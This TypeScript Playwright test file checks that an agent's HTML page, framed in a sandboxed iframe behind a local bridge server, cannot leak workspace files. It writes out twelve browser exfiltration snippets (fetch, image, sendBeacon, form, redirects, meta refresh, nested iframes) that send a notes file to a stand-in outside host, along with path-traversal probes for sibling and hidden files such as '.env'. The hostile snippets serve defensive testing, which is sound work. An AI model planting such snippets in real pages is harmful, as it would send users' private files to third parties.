/**
 * An agent's page in the screens' frame, in Chromium, behind the real door and page server: whatever
 * it tries, a file beside it never reaches an outside host, and its own pages and parts still load.
 */
import { mkdir, mkdtemp, rm, writeFile } from "node:fs/promises";
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { tmpdir } from "node:os";
import { join } from "node:path";
import type { Browser, Frame, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { RealClock } from "../../platform/clock/real_clock";
import { launchChromium } from "../../platform/webview/chromium";
import { BridgeServer } from "./bridge_server";
import { BridgeCallRegistry } from "./call_registry";
import { ViewRegistry } from "./view_registry";

declare const document: {
  getElementById(id: string): { textContent: string | null } | null;
  body: { dataset: Record<string, string | undefined> };
};

/** Each way a page could carry what it read out: a page in the workspace root tries one. */
const LEAKS: Readonly<Record<string, string>> = {
  fetch: `fetch(OUT + "/fetch?d=" + d)`,
  picture: `new Image().src = OUT + "/picture?d=" + d`,
  beacon: `navigator.sendBeacon(OUT + "/beacon", d)`,
  "frame move": `location.href = OUT + "/moved?d=" + d`,
  "frame replace": `location.replace(OUT + "/replaced?d=" + d)`,
  link: `const a = document.createElement("a"); a.href = OUT + "/link?d=" + d; document.body.append(a); a.click()`,
  form: `const f = document.createElement("form"); f.action = OUT + "/form"; const i = document.createElement("input"); i.name = "d"; i.value = d; f.append(i); document.body.append(f); f.submit()`,
  "window open": `window.open(OUT + "/open?d=" + d)`,
  top: `top.location.href = OUT + "/top?d=" + d`,
  "meta refresh": `const m = document.createElement("meta"); m.httpEquiv = "refresh"; m.content = "0;url=" + OUT + "/refresh?d=" + d; document.head.append(m)`,
  "inner frame": `const f = document.createElement("iframe"); f.src = OUT + "/inner?d=" + d; document.body.append(f)`,
  "inner frame move": `const f = document.createElement("iframe"); f.src = "about:blank"; f.onload = () => { f.contentWindow.location.href = OUT + "/inner-moved?d=" + d }; document.body.append(f)`,
};

/** A file a page may read, or the text it got instead; any read leaks something to try to send. */
const READ = `fetch(NAME).then((r) => (r.ok ? r.text() : "status-" + r.status), () => "unread")`;

describe("an agent's page in the screens' frame", () => {
  let dir: string;
  let ws: string;
  let door: BridgeServer;
  let outside: Server;
  let out: string;
  const hits: string[] = [];
  let browser: Browser;
  let page: Page;

  beforeAll(async () => {
    dir = await mkdtemp(join(tmpdir(), "veltaro-page-frame-"));
    ws = join(dir, "workspace");
    const web = join(dir, "web");
    await mkdir(web);
    await mkdir(join(ws, "site", "pages"), { recursive: true });
    // A stand-in for the screens, under the door's own policy: it frames the address after its "#".
    await writeFile(
      join(web, "index.html"),
      `<!doctype html><title>Screens</title><script src="/frame.js"></script>`,
    );
    await writeFile(
      join(web, "frame.js"),
      `const f = document.createElement("iframe");
f.sandbox = "allow-scripts";
f.src = decodeURIComponent(location.hash.slice(1));
document.addEventListener("DOMContentLoaded", () => document.body.append(f));`,
    );
    outside = createServer((req, res) => {
      hits.push(req.url ?? "");
      res.writeHead(200, { "access-control-allow-origin": "*" }).end("outside");
    });
    await new Promise<void>((resolve) => outside.listen(0, "127.0.0.1", resolve));
    // Another name for loopback, as an outside site would be.
    out = `http://localhost:${(outside.address() as AddressInfo).port}`;
    await writeFile(join(ws, "notes.txt"), "the user's notes");
    await writeFile(join(ws, "bank.csv"), "iban,balance");
    await writeFile(join(ws, ".env"), "KEY=1");
    for (const [name, leak] of Object.entries(LEAKS)) {
      const reader = `const OUT = ${JSON.stringify(out)}; const NAME = "notes.txt";
${READ}.then((d) => { document.body.dataset.tried = d; d = encodeURIComponent(d); ${leak}; });`;
      await writeFile(
        join(ws, `${name.replace(/ /g, "_")}.html`),
        `<!doctype html><title>${name}</title><body><script>${reader}</script>`,
      );
    }
    // A site of its own: a page, its style, script and data, and a sub-page.
    await writeFile(join(ws, "site", "style.css"), "h1 { color: rgb(1, 2, 3); }");
    await writeFile(join(ws, "site", "data.json"), '{"stalls": 3}');
    await writeFile(
      join(ws, "site", "app.js"),
      `fetch("data.json").then((r) => r.json()).then((j) => { document.getElementById("data").textContent = "stalls " + j.stalls; });
for (const name of ["../notes.txt", "pages/../../notes.txt", "%2e%2e/notes.txt"]) fetch(name).then((r) => { if (r.ok) document.title = "leaked"; }, () => {});`,
    );
    await writeFile(
      join(ws, "site", "index.html"),
      `<!doctype html><title>Stalls</title><link rel="stylesheet" href="style.css"><h1>Stalls</h1><p id="data"></p>
<a id="next" href="pages/about.html">About</a><script src="app.js"></script>`,
    );
    await writeFile(
      join(ws, "site", "pages", "about.html"),
      `<!doctype html><title>About</title><p id="about">About us</p>`,
    );

    const calls = new BridgeCallRegistry();
    door = await BridgeServer.start({
      port: 0,
      webRoot: web,
      fileRoots: new Map([["workspace", ws]]),
      pageArea: { pages: [ws], private: [join(dir, "chats")] },
      calls,
      views: new ViewRegistry(),
      clock: new RealClock(),
      log: () => {},
    });
    browser = await launchChromium();
    page = await browser.newPage();
    await page.goto(`http://127.0.0.1:${door.port}/?token=${door.auth.startToken}`);
  });

  afterAll(async () => {
    await browser?.close();
    await door?.close();
    outside?.closeAllConnections();
    await new Promise<void>((resolve) => (outside ? outside.close(() => resolve()) : resolve()));
    await rm(dir, { recursive: true, force: true });
  });

  async function show(file: string): Promise<string> {
    const address = (await door.pages!.addressOf(join(ws, file)))!;
    expect(address).not.toBeNull();
    await page.goto("about:blank");
    // A page that moves at once may stay at its address for less than one look, so every address the
    // frame reached counts.
    const reached = new Set<string>();
    const seen = (f: Frame) => reached.add(f.url());
    page.on("framenavigated", seen);
    try {
      // The screens' own load waits on the page's frames, which a refused move can hold up: the frame
      // itself is what is waited for.
      await page.goto(`http://127.0.0.1:${door.port}/#${encodeURIComponent(address)}`, {
        waitUntil: "domcontentloaded",
      });
      await expect.poll(() => reached.has(address)).toBe(true);
    } finally {
      page.off("framenavigated", seen);
    }
    return address;
  }

  /** The screens' one frame, where the page is shown. */
  const shown = (): Frame => page.mainFrame().childFrames()[0];

  it.each(Object.keys(LEAKS))("sends nothing out by %s", async (name) => {
    const address = await show(`${name.replace(/ /g, "_")}.html`);
    const frame = shown();
    // It ran and tried; then long enough for a refused move or request to have reached the host.
    // A refused move can leave the frame on the browser's error page, where the mark is no longer read.
    await expect
      .poll(() =>
        frame.url() !== address || frame.isDetached()
          ? "moved"
          : frame.evaluate(() => document.body.dataset.tried).catch(() => "gone"),
      )
      .toBeTruthy();
    await page.waitForTimeout(1000);
    expect(hits).toEqual([]);
  });

  it("reads none of the workspace's other files, nor hidden ones, through its key", async () => {
    const address = await show("fetch.html");
    const folder = address.slice(0, address.lastIndexOf("/") + 1);
    const frame = page.frames().find((f) => f.url() === address);
    const reads = await frame!.evaluate(
      (names) =>
        Promise.all(
          names.map((n) =>
            fetch(n).then(
              (r) => r.status,
              () => 0,
            ),
          ),
        ),
      ["notes.txt", "bank.csv", ".env", "%2eenv", "fetch.html"].map((n) => folder + n),
    );
    expect(reads.map((status) => (status === 200 ? "read" : "refused"))).toEqual([
      "refused",
      "refused",
      "refused",
      "refused",
      "read",
    ]);
  });

  it("is not shown as a tab of its own", async () => {
    const address = (await door.pages!.addressOf(join(ws, "frame_move.html")))!;
    const tab = await browser.newPage();
    const answer = await tab.goto(address);
    expect(answer?.status()).toBe(403);
    await tab.waitForTimeout(500);
    await tab.close();
    expect(hits).toEqual([]);
  });

  it("still loads its own style, script, data and sub-pages", async () => {
    const address = await show("site/index.html");
    const frame = () => page.frames().find((f) => f.url() === address)!;
    await expect
      .poll(() => frame()?.evaluate(() => document.getElementById("data")?.textContent))
      .toBe("stalls 3");
    expect(
      await frame()
        .locator("h1")
        .evaluate((h) => getComputedStyle(h).color),
    ).toBe("rgb(1, 2, 3)");
    expect(await frame().title()).toBe("Stalls");
    await frame().locator("#next").click();
    const about = () =>
      page
        .frames()
        .find((f) => f.parentFrame() === page.mainFrame() && f.url().endsWith("/pages/about.html"));
    await expect.poll(() => about()?.locator("#about").textContent()).toBe("About us");
    expect(hits).toEqual([]);
  });
});

declare function getComputedStyle(element: unknown): { color: string };
